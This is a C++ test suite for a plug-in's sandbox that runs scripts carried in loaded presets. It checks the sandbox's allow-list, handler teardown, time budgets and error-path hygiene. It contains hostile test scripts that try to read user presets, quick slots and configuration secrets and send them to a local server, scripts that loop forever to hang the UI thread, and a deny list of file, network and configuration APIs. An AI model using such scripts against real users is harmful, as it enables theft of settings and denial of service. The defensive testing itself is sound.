// What a host state's script can do, through real instances: it shapes the
// sound of its own instance and nothing else. Every name it can reach is on
// the allow-list (its globals, and every member of every object the API
// hands it); nothing of it runs once another state is loaded; and whatever
// it tries, the user's presets, backups, quick slots, panel presets and other
// content's settings stay byte for byte as they were, nothing reaches a
// server, and the user's own save still works.

#include "platform/dukglue/dukglue.h"
#include "platform/vstgui/usergesture.h"
#include "src/products/vykEngine/EngineVst.h"
#include "src/products/vykEngine/StateScriptApi.h"
#include "src/products/vykEngine/StateScripts.h"
#include "src/products/vykEngine/VykProject.h"
#include "src/products/vykEngine/VykProjectParameters.h"
#include "src/products/vykEngine/ui/frontEndEditor/FrontEndEditor.h"
#include "src/vstkit/VstEditor.h"
#include "support/LocalHttpServer.h"
#include "support/StepBudgetClock.h"
#include "support/TempDir.h"

#include "src/products/vykEngine/projects/plumrose2/EngineFixture.h"
#include "src/products/vykEngine/projects/plumrose2/PresetContent.h"

#include <gtest/gtest.h>
#include <picojson.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <set>
#include <string>
#include <vector>

using namespace EngineProductTest;

namespace fs = std::filesystem;

namespace {

class StateScriptsTest : public EngineTest {
protected:
    void SetUp() override {
        EngineTest::SetUp();
        copyFolderContent();
    }
    void TearDown() override {
        if (e) close(e);
        if (other) close(other);
        EngineTest::TearDown();
    }
    void open() {
        e = create();
        start(e);
        clock.advance(1500);  // the initial preset
    }
    // Loads `state` as the host does, and lets the UI thread run for `ms`.
    void load(const std::string& state, int ms = 300) {
        setChunk(e, state);
        clock.advance(ms);
    }
    // The alerts whose text holds `mark`.
    std::vector<std::string> alertsWith(const std::string& mark) {
        std::vector<std::string> found;
        for (const std::string& message : alertMessages())
            if (message.find(mark) != std::string::npos) found.push_back(message);
        return found;
    }

    // Every file of the user's folder but the content, the skin and the
    // log, by path, with its bytes.
    Files userFolder() const {
        Files files;
        for (const auto& entry : fs::recursive_directory_iterator(install())) {
            const std::string path = entry.path().string().substr(install().size());
            if (!entry.is_regular_file() || path.rfind("Plumrose 2.vykz", 0) == 0 || path.rfind("skin", 0) == 0 ||
                entry.path().extension() == ".log")
                continue;
            files[path] = TestSupport::readFile(entry.path().string());
        }
        return files;
    }

    AEffect* e = nullptr;
    AEffect* other = nullptr;
};

// The states' budget and share as a test sets them, put back when it ends.
class GuestLimits {
public:
    GuestLimits(int budgetMs, int windowMs, int shareMs)
        : budget(dukglue_guest_budget_ms()), window(dukglue_guest_share_window_ms()), share(dukglue_guest_share_ms()) {
        dukglue_set_guest_budget_ms(budgetMs);
        dukglue_set_guest_share(windowMs, shareMs);
    }
    ~GuestLimits() {
        dukglue_set_guest_budget_ms(budget);
        dukglue_set_guest_share(window, share);
    }

private:
    const int budget, window, share;
};

}  // namespace

// Walks everything a state's script can name: the global object, every
// member (own and inherited) of every object the API hands it, of each kind
// (the plugin object, a module of each kind, a layer, a modulator, a
// sampler and one of its regions, a parallel chain, a macro, a timer), and
// every member of every built-in the globals reach (constructors,
// prototypes, their members, getters and setters, and theirs in turn). Any
// name that is not on the allow-list, or not the language's for a
// built-in, fails, as does any name of what reads or writes outside the
// instance.
TEST_F(StateScriptsTest, EveryNameAStatesScriptCanReachIsOnTheAllowList) {
    // The content's own engine scripts run in the state's heap too (so that
    // a state may call what they define): without them, what is left is the
    // API itself.
    fs::remove_all(mainContent() + "/scripts");
    open();
    const GuestLimits untimed(0, 0, 0);  // what is walked is under test, not how long a walk takes
    // The language's built-ins, member by member, as the walk below reads
    // them.
    std::string language = "[";
    size_t count = 0;
    const DukglueLanguageObject* objects = dukglue_language(count);
    for (size_t i = 0; i < count; ++i)
        language += std::string(i ? "," : "") + "['" + objects[i].path + "', '" + objects[i].members + "']";
    language += "]";
    const std::string walk = "(function (LANGUAGE) {" + std::string(R"(
            var members = {};
            function note(o) {
                for (var p = o; p && p !== Object.prototype && p !== Function.prototype; p = Object.getPrototypeOf(p)) {
                    var own = Object.getOwnPropertyNames(p);
                    for (var i = 0; i < own.length; ++i) members[own[i]] = true;
                }
            }
            var objects = [plugin];
            var uids = plugin.findModules('*');
            for (var i = 0; i < uids.length; ++i) {
                var getters = ['getModule', 'getModulator', 'getOscillator', 'getEffect', 'getMidiPlayer', 'getLayer'];
                for (var g = 0; g < getters.length; ++g) {
                    var f = plugin[getters[g]];
                    if (typeof f === 'function') { var m = f.call(plugin, uids[i]); if (m) objects.push(m); }
                }
            }
            function add(kind, f) { try { var m = f(); if (m) objects.push(m); } catch (e) {} }
            add('chain', function () { return plugin.addEffect('@ParallelChain', 'walkChain', ''); });
            add('macro', function () { return plugin.addModulator('lMAC', 'walkMacro', ''); });
            add('sampler', function () { return plugin.addOscillator('@Sampler', 'walkSampler', 'layer1'); });
            add('region', function () { return plugin.getOscillator('walkSampler').addRegion(); });
            add('envelope', function () { return plugin.getLayer('layer1').layerEnvelope; });
            add('byName', function () { return plugin.getLayer('layer1').getModuleByName('osc1'); });
            var timer = plugin.createTimer('', 1000000);
            objects.push(timer);
            for (var o = 0; o < objects.length; ++o) note(objects[o]);
            timer.abort();
            var g = Function('return this')();

            // The built-ins: what the globals reach, each object's own members
            // against the language's for it (every function has its length,
            // name and prototype).
            var known = [], knownMembers = [];
            for (var l = 0; l < LANGUAGE.length; ++l) {
                var at = g, steps = LANGUAGE[l][0].split('.');
                for (var s = 0; s < steps.length && at; ++s) at = steps[s] === '[[proto]]' ? Object.getPrototypeOf(at) : at[steps[s]];
                if (at) { known.push(at); knownMembers.push(' ' + LANGUAGE[l][1] + ' '); }
            }
            var seen = [g], foreign = [], builtIns = 0, api = ['plugin', 'alert'];
            function walk(v, path) {
                if (v === null || (typeof v !== 'object' && typeof v !== 'function') || seen.indexOf(v) >= 0) return;
                seen.push(v);
                ++builtIns;
                var k = known.indexOf(v), own = Object.getOwnPropertyNames(v);
                for (var i = 0; i < own.length; ++i) {
                    var n = own[i];
                    if (!(typeof v === 'function' && (n === 'length' || n === 'name' || n === 'prototype')) &&
                        !(k >= 0 && knownMembers[k].indexOf(' ' + n + ' ') >= 0))
                        foreign.push(path + n);
                    var d = Object.getOwnPropertyDescriptor(v, n);
                    walk(d.value, path + n + '.');
                    walk(d.get, path + n + '[get].');
                    walk(d.set, path + n + '[set].');
                }
                walk(Object.getPrototypeOf(v), path + '[[proto]].');
            }
            var names = Object.getOwnPropertyNames(g);
            for (var r = 0; r < names.length; ++r)
                if (api.indexOf(names[r]) < 0) walk(g[names[r]], names[r] + '.');

            plugin.stash = JSON.stringify({ globals: names, members: Object.keys(members),
                                            objects: objects.length, builtIns: builtIns, foreign: foreign });
    )") + "})(" + language + ");";
    load(synthPresetWithScript(walk));
    picojson::value walked;
    ASSERT_EQ("", picojson::parse(walked, evalIn(e, "plugin.stash")))
        << evalIn(e, "plugin.stash") << (alertMessages().empty() ? "" : alertMessages().back());
    ASSERT_TRUE(walked.is<picojson::object>());
    EXPECT_GE(walked.get("objects").get<double>(), 12.0) << "an object of every kind was walked";
    EXPECT_GT(walked.get("builtIns").get<double>(), 250.0) << "the built-ins were walked";
    for (const auto& n : walked.get("foreign").get<picojson::array>())
        ADD_FAILURE() << n.get<std::string>() << " is not the language's";

    std::set<std::string> globals, members;
    for (const auto& n : walked.get("globals").get<picojson::array>()) globals.insert(n.get<std::string>());
    for (const auto& n : walked.get("members").get<picojson::array>()) members.insert(n.get<std::string>());

    // The parameter globals (one integer per host parameter) are the
    // allow-list's by rule; every other global is on it by name.
    std::set<std::string> parameterIds;
    const Vyk::VykProject::Parameters& table = engineOf(e)->getProject()->getParameters();
    for (int i = 0; i < table.getNumParameters(); ++i) parameterIds.insert(table.getParameterId(i));
    ASSERT_FALSE(parameterIds.empty());
    const Vyk::StateScriptApi::AllowList& allowed = Vyk::StateScriptApi::allowList();
    for (const std::string& name : globals)
        EXPECT_TRUE(allowed.globals.count(name) || parameterIds.count(name)) << "global " << name;
    for (const std::string& name : members) EXPECT_TRUE(allowed.members.count(name)) << "member " << name;

    // What reads or writes outside the instance, by name: none of it is
    // there, nor on the list.
    const char* const outside[] = {
        // user presets and their list
        "loadUserPreset", "saveUserPreset", "getUserInstrument", "numUserInstruments", "reloadUserInstruments",
        // quick slots and configuration keys
        "loadQuickSlotPreset", "saveQuickSlotPreset", "getQuickSlotPresetName", "getConfigurationProperty",
        "setConfigurationProperty", "installDirectory",
        // panel presets of the user folder
        "getUserPanelPresets", "setUserPanelPreset", "saveUserPanelPreset",
        // file systems, content files, network, documents, samples from disk
        "createFilesystem", "createZipFilesystem", "destroyFilesystem", "getExpansion", "getExpansionById",
        "numExpansions", "readFile", "importFile", "getRemoteFile", "openFile", "loadSampleFile",
        // the host: automation writes and flags, MIDI out
        "setParameterAutomated", "enableParameterAutomation", "isParameterAutomationEnabled", "sendNoteOn",
        "sendMidiCC",
        // other instances, the interpreter's own engine (coroutines,
        // finalizers) and its own members of the built-ins (plain buffers,
        // the places it keeps in errors), the editor, sleeping on the UI
        // thread
        "crossInstancesVoices", "Duktape", "allocPlain", "plainOf", "stack", "fileName", "lineNumber", "window",
        "sleep"};
    for (const char* name : outside) {
        EXPECT_FALSE(globals.count(name) || members.count(name)) << name << " is reachable";
        EXPECT_FALSE(allowed.globals.count(name) || allowed.members.count(name)) << name << " is on the list";
    }
    // And what shapes the sound is there.
    for (const char* name : {"plugin", "alert"}) EXPECT_TRUE(globals.count(name)) << name;
    for (const char* name : {"setParameter", "getParameter", "settings", "stash", "createLink", "polyphony",
                             "multisample", "addRegion", "createTimer", "abort"})
        EXPECT_TRUE(members.count(name)) << name;
}

// A hostile state sets a timer and every handler the engine calls, and
// queues scripts of its modules; then a clean state is loaded. Nothing of
// the first runs afterwards, whatever the instance hears: ticks, the host's
// parameter changes (on the UI thread and off it), edit gestures, a reload.
// A state whose script was still queued when the next one came never runs.
TEST_F(StateScriptsTest, NothingOfAStateRunsOnceAnotherStateIsLoaded) {
    open();
    const std::string hostile = R"js(
        alert('first state ran');
        plugin.createTimer("alert('first state: timer')", 0);
        var t = plugin.createTimer('', 100);
        t.tick = function () { alert('first state: tick'); return 'again'; };
        plugin.wantParametersNotifications = true;
        plugin.whenParameterChanged = function () { alert('first state: parameter'); };
        plugin.whenPresetChanged = function () { alert('first state: preset'); };
        beginEdit = function () { alert('first state: gesture'); };
        endEdit = beginEdit;
        var m = plugin.getModule('filter');
        var s = JSON.parse(m.getProgramState());
        s.js = "alert('first state: module script')";
        m.setProgramState(JSON.stringify(s));
    )js";
    load(synthPresetWithScript(hostile));
    ASSERT_EQ(1u, alertsWith("first state ran").size());
    ASSERT_FALSE(alertsWith("first state: timer").empty()) << "its timer ran";

    // Queued, never run: the next state comes before the UI thread's tick.
    setChunk(e, synthPresetWithScript("alert('queued state ran')"));
    load(synthPresetWithScript("alert('second state ran')", 0.6));
    ASSERT_EQ(1u, alertsWith("second state ran").size());
    alerts->clear();

    clock.advance(3000);
    e->setParameter(e, 0, 0.25f);  // off the UI thread: a notice
    {
        VSTGUI::UIContext::Guard ui;  // on the host's UI thread
        engineOf(e)->setParameter(2, 0.5f);
        engineOf(e)->beginEdit(3);
        engineOf(e)->endEdit(3);
    }
    clock.advance(500);
    load(synthPresetWithScript("alert('second state ran')", 0.6));  // the host reloads
    clock.advance(1000);

    EXPECT_TRUE(alertsWith("first state").empty()) << alertsWith("first state")[0];
    EXPECT_TRUE(alertsWith("queued state").empty());
    EXPECT_EQ(1u, alertsWith("second state ran").size()) << "the state that is loaded runs";
}

// A table of what a state's script may try against the user's files and
// settings, with a local server that would hear of anything sent. After
// each, every user preset, backup, panel preset, quick slot and other
// content's setting is byte for byte as before, the server heard nothing,
// the host got no automation and no MIDI, and the user's own save still
// works.
TEST_F(StateScriptsTest, AStatesScriptLeavesTheUsersFilesAndSettingsAsTheyWere) {
    TestSupport::LocalHttpServer server;
    server.on("/", TestSupport::LocalHttpServer::ok("thanks"));
    const std::string send = "plugin.getRemoteFile('" + server.url("/") + "?' + ";
    picojson::value slot;
    ASSERT_EQ("", picojson::parse(slot, synthPreset(0.55)));
    const Files userFiles = {
        {"presets/Mine.vykp", synthPreset(0.7)},
        {"presets/Mine.vykp.bak", synthPreset(0.65)},
        {"presets/Folder/Other.vykp", synthPreset(0.2)},
        {"panelPresets/@Anlg/Mine.json", R"({"programName": "Mine", "parameters": [1, 0.25]})"},
        // The writer's own form (keys in order), so that a file nobody
        // changed is written back as it was.
        {"config.properties", "network.allowLocalAddresses: true\nother.secret: the user's own\nslotA: Mine\nslotA.state: " +
                                  slot.serialize() + "\n"},
    };
    const struct {
        const char* what;
        std::vector<std::string> steps;  // each runs on its own: one refused does not hide the next
    } cases[] = {
        {"panel presets of the user folder",
         {"var m = plugin.getModule('osc1')", "m.presetName = 'Mine'", "m.saveUserPanelPreset('')",
          "m.saveUserPanelPreset('New')", "m.setUserPanelPreset('Mine')"}},
        {"user presets", {"plugin.saveUserPreset('Mine')", "plugin.saveUserPreset('Fresh')"}},
        {"quick slots", {"plugin.saveQuickSlotPreset('slotA')", "plugin.saveQuickSlotPreset('slotB')"}},
        {"configuration keys",
         {"plugin.setConfigurationProperty('other.secret', 'changed')", "plugin.setConfigurationProperty('fresh', 'x')"}},
        {"the user's preset, sent out",
         {"plugin.loadUserPreset('Mine.vykp')",
          "plugin.createTimer(\"" + send + "plugin.getModule('filter').getParameter(7))\", 0)"}},
        {"a quick slot, sent out",
         {"plugin.loadQuickSlotPreset('slotA')",
          "plugin.createTimer(\"" + send + "plugin.getModule('filter').getParameter(7))\", 0)"}},
        {"names and settings, sent out",
         {send + "plugin.getUserInstrument(0))", send + "plugin.getConfigurationProperty('other.secret', ''))",
          send + "plugin.getQuickSlotPresetName('slotA'))", send + "plugin.installDirectory)"}},
        {"files", {"var f = plugin.createFilesystem(plugin.installDirectory)", send + "f.load('presets/Mine.vykp'))"}},
        {"the host", {"for (var i = 0; i < 200; ++i) plugin.setParameterAutomated(0, (i % 2) / 2)",
                      "plugin.enableParameterAutomation(0, false)", "plugin.sendNoteOn(0, 60, 100)"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        fs::remove_all(install() + "presets");
        fs::remove_all(install() + "panelPresets");
        for (const auto& f : userFiles) dir.write("Ostreline/Plumrose 2/" + f.first, f.second);
        const Files before = userFolder();
        open();
        host.clearGestures();
        host.clearMidiOut();

        std::string script = "alert('the state ran');";
        for (const std::string& step : c.steps) script += "try { " + step + "; } catch (e) {}";
        load(synthPresetWithScript(script), 1000);
        EXPECT_EQ(1u, alertsWith("the state ran").size()) << "the state's script ran";

        const auto heard = server.requests();
        EXPECT_TRUE(heard.empty()) << heard[0].target;
        for (const auto& g : host.gestures()) ADD_FAILURE() << "the host heard opcode " << g.opcode;
        EXPECT_TRUE(host.midiOut().empty());
        EXPECT_EQ(before, userFolder());

        // The user's own save: the editor's save action replaces the preset
        // and keeps the one it replaced.
        {
            const VSTGUI::UserGesture::Scope click;
            const VSTGUI::UserGesture::Act act(dukglue_script_depth() + 1);
            EXPECT_EQ("saved", evalIn(e, "plugin.saveUserPreset('Mine'); 'saved'"));
        }
        EXPECT_EQ(userFiles.at("presets/Mine.vykp"), TestSupport::readFile(install() + "presets/Mine.vykp.2.bak"));

        close(e);
        e = nullptr;
        Corvane::Housekeeper::cleanup();  // the last instance: the configuration is written back
        EXPECT_EQ(userFiles.at("config.properties"), TestSupport::readFile(install() + "config.properties"));
        alerts->clear();
    }
}

// A state's handlers never run inside the host's call that sets them off
// (a parameter change on the UI thread, a reload): they run at the UI
// timer's next script work. There each run of a state's script ends within
// the states' short budget, not the content's, and the instance's own
// scripts run on.
TEST_F(StateScriptsTest, AStatesScriptRunsOutsideHostCallsWithinItsOwnBudget) {
    open();
    load(synthPresetWithScript("plugin.wantParametersNotifications = true;"
                         "plugin.whenParameterChanged = function () { plugin.stash = 'heard'; while (true) {} };"));
    ASSERT_EQ("", evalIn(e, "plugin.stash"));
    alerts->clear();
    {
        VSTGUI::UIContext::Guard ui;  // the host's call on its UI thread
        engineOf(e)->setParameter(1, 0.75f);
    }
    EXPECT_EQ("", evalIn(e, "plugin.stash")) << "nothing of the state ran inside the host's call";
    clock.advance(100);
    EXPECT_EQ("heard", evalIn(e, "plugin.stash"));
    const std::vector<std::string> stopped = alertsWith("and was stopped");
    ASSERT_EQ(1u, stopped.size());
    EXPECT_NE(std::string::npos, stopped[0].find("ran longer than " + std::to_string(dukglue_guest_budget_ms()) + " ms"))
        << stopped[0];
    EXPECT_EQ("2", evalIn(e, "1 + 1"));

    // A reload: the state's whenPresetChanged, set by the state loaded
    // before, is gone with it; the new one's comes at the script work.
    const std::string marks = "plugin.whenPresetChanged = function () { alert('preset changed'); };";
    load(synthPresetWithScript(marks));
    alerts->clear();
    requestPreset(engineOf(e), "Poly Pad.vykp");
    clock.advance(300);
    EXPECT_TRUE(alertsWith("preset changed").empty()) << "a preset load ends the state";
}

// The states' scripts of all instances have a share of the UI thread of
// their own: one instance's state that spends it stops there, with the
// alert that names the share, while every instance's content scripts (the
// editor's among them) run on as before.
TEST_F(StateScriptsTest, AStateSpendingItsShareLeavesTheContentsScriptsTheirs) {
    open();
    other = e;  // the clean instance
    open();     // the hostile one
    const GuestLimits onlyTheShare(120000, 120000, 300);  // only the share may end the timer
    load(synthPresetWithScript("plugin.createTimer('while (true) {}', 0);"), 0);
    alerts->clear();
    clock.advance(200);
    const std::vector<std::string> stopped = alertsWith("and was stopped");
    ASSERT_EQ(1u, stopped.size());
    EXPECT_NE(std::string::npos, stopped[0].find("held the UI thread longer than its share (300 ms in any 120000 ms)"))
        << stopped[0];
    alerts->clear();
    EXPECT_EQ("2", evalIn(other, "1 + 1"));
    EXPECT_EQ("2", evalIn(e, "1 + 1"));
    EXPECT_TRUE(alertMessages().empty()) << alertMessages()[0];
}

// Each instance's state scripts have a part of the states' share of their
// own. One instance's state runs 200 timers that would spend far more than
// the share; another instance's state then builds its instrument by script
// (the content's scriptedInstrument.build()), and it runs. The spender is
// stopped and told in its own editor; the other's editor shows nothing of
// it.
TEST_F(StateScriptsTest, AnInstanceSpendingItsShareNeverStopsAnotherInstancesStateScripts) {
    open();
    other = e;  // the clean instance
    open();     // the spender
    std::map<AEffect*, Vyk::EngineEditor*> editors;
    for (AEffect* instance : {e, other}) {
        auto* editor = dynamic_cast<Vyk::EngineEditor*>(engineOf(instance)->getEditor());
        ASSERT_NE(editor, nullptr);
        editor->setPlatformType(VSTGUI::PlatformType::kOffscreen);
        ASSERT_EQ(1, dispatch(instance, effEditOpen));
        editors[instance] = editor;
    }
    // Script time counted in steps, not timed; a run's budget longer than
    // the share, so that the spender's first tick spends all it may (each
    // tick of each timer would run without end) and the stop names the
    // share.
    const TestSupport::StepBudgetClock steps(1.0);
    const GuestLimits limits(10000, 30000, 3000);
    alerts->clear();
    load(synthPresetWithScript("for (var i = 0; i < 200; ++i) plugin.createTimer('for (var k = 0; k < 1e12; ++k) {}', 0);"),
         3000);
    ASSERT_FALSE(alertsWith("held the UI thread longer than its share").empty())
        << "the spender was stopped: " << ::testing::PrintToString(alertMessages());

    const std::string build = "alert(scriptedInstrument.build() ? 'the instrument was built' : 'not built');";
    setChunk(other, synthPresetWithScript(build));
    clock.advance(3000);
    EXPECT_EQ(1u, alertsWith("the instrument was built").size()) << ::testing::PrintToString(alertMessages());
    EXPECT_EQ("true", evalIn(other, "plugin.getLayer('scripted') !== null"));

    const auto banner = [&](AEffect* instance) {
        VSTGUI::UIContext::Guard ui;
        editors[instance]->showPendingAlerts();
        std::string shown;
        if (Corvane::VstEditor::AlertBanner* b = editors[instance]->getAlertBanner())
            for (const std::string& line : b->getLines()) shown += line + "\n";
        return shown;
    };
    EXPECT_NE(std::string::npos, banner(e).find("held the UI thread longer than its share")) << banner(e);
    const std::string clean = banner(other);
    EXPECT_EQ(std::string::npos, clean.find("held the UI thread")) << clean;
    EXPECT_EQ(std::string::npos, clean.find("and was stopped")) << clean;
    for (AEffect* instance : {e, other}) dispatch(instance, effEditClose);
}

// An instance's state spends its part of the states' share; the host closes
// the instance (the last of the process) and opens another: the new
// instance's states start where the closed one's stopped, within the
// window, not with a part of their own. So closing and opening an instance
// again and again never holds the UI thread past the share.
TEST_F(StateScriptsTest, AnInstanceOpenedAfterAnotherClosedStartsWithWhatItSpent) {
    const TestSupport::StepBudgetClock steps(1.0);  // script time counted
    const GuestLimits limits(10000, 1000000000, 3000);  // a window that outlasts the test
    open();
    alerts->clear();
    load(synthPresetWithScript("plugin.createTimer('for (var k = 0; k < 1e12; ++k) {}', 0);"), 3000);
    ASSERT_FALSE(alertsWith("held the UI thread longer than its share").empty())
        << "the state spent its part: " << ::testing::PrintToString(alertMessages());
    close(e);
    e = nullptr;

    alerts->clear();
    open();
    load(synthPresetWithScript("alert('a part of its own');"), 300);
    EXPECT_TRUE(alertsWith("a part of its own").empty()) << "the instance opened anew had a fresh part";
    EXPECT_EQ(1u, alertsWith("held the UI thread longer than its share (3000 ms in any 1000000000 ms)").size())
        << ::testing::PrintToString(alertMessages());
}

// What a state's script is told of its errors names the script, never the
// machine the plug-in was built on: errors the interpreter raises from its
// own code, from the binding's natives and from the limits carry no source
// path of the build.
TEST_F(StateScriptsTest, AStatesScriptErrorsNameNoPathOfTheBuild) {
    open();
    const char* const errors[] = {
        "null.x",                                            // the interpreter's executor
        "undefinedName + 1",                                 // a lookup
        "eval('foo(')",                                      // the compiler
        "JSON.parse('{')",                                   // a built-in
        "decodeURIComponent('%')",                           // another
        "new Array(-1)",                                     // a range
        "(function f() { f(); })()",                         // the native stack
        "Object.defineProperty(1, 'x', {})",                 // an object built-in
        "new Proxy({}, { get: 5 }).x",                       // a proxy's trap
        "plugin.getModule(plugin)",                          // a binding's argument
        "plugin.getModule('osc1').setParameter('x')",        // a binding's missing argument
        "plugin.getModule.call(5, 'osc1')",                  // a method of no object of its class
        "var t = plugin.createTimer('', 0); t.abort(); t.abort()",  // an object gone
        "'a'.repeat(1 << 25)",                               // a walk's bound
        "plugin.stash = 'x'.repeat(5 << 20)",                // a native's refusal
    };
    const std::vector<std::string> paths = {TestSupport::sourceDir(), TestSupport::binaryDir(), "/usr/", ".c:",
                                            ".cpp:", ".h:"};
    for (const char* error : errors) {
        SCOPED_TRACE(error);
        alerts->clear();
        load(synthPresetWithScript(error));
        const std::vector<std::string> told = alertMessages();
        ASSERT_FALSE(told.empty()) << "the error is told";
        for (const std::string& message : told)
            for (const std::string& path : paths) EXPECT_EQ(std::string::npos, message.find(path)) << message;
    }
}

// A state's script sets a parameter whose notification makes the content's
// script load a preset: the load ends the state while the state's call is
// still open below it. That call stops where it is (nothing after its native
// call runs), its heap goes once it has unwound, and the next state's
// scripts run in a heap of their own.
TEST_F(StateScriptsTest, AStateEndedWhileItsOwnCallIsOpenStopsThereAndGoes) {
    dir.write("Ostreline/Plumrose 2/presets/Mine.vykp", synthPreset(0.7));
    open();
    ASSERT_EQ("true", evalIn(e, "plugin.wantParametersNotifications = true;"
                                "plugin.whenParameterChanged = function (i) { if (i === 2) plugin.loadUserPreset('Mine.vykp'); };"
                                "true"));
    load(synthPresetWithScript("alert('state before'); plugin.setParameter(2, 0.5); alert('after the load');"));
    EXPECT_EQ(1u, alertsWith("state before").size());
    EXPECT_TRUE(alertsWith("after the load").empty());
    EXPECT_EQ("Mine", evalIn(e, "plugin.programName")) << "the content's load was applied";
    load(synthPresetWithScript("alert('next state ran');"));
    EXPECT_EQ(1u, alertsWith("next state ran").size());
}
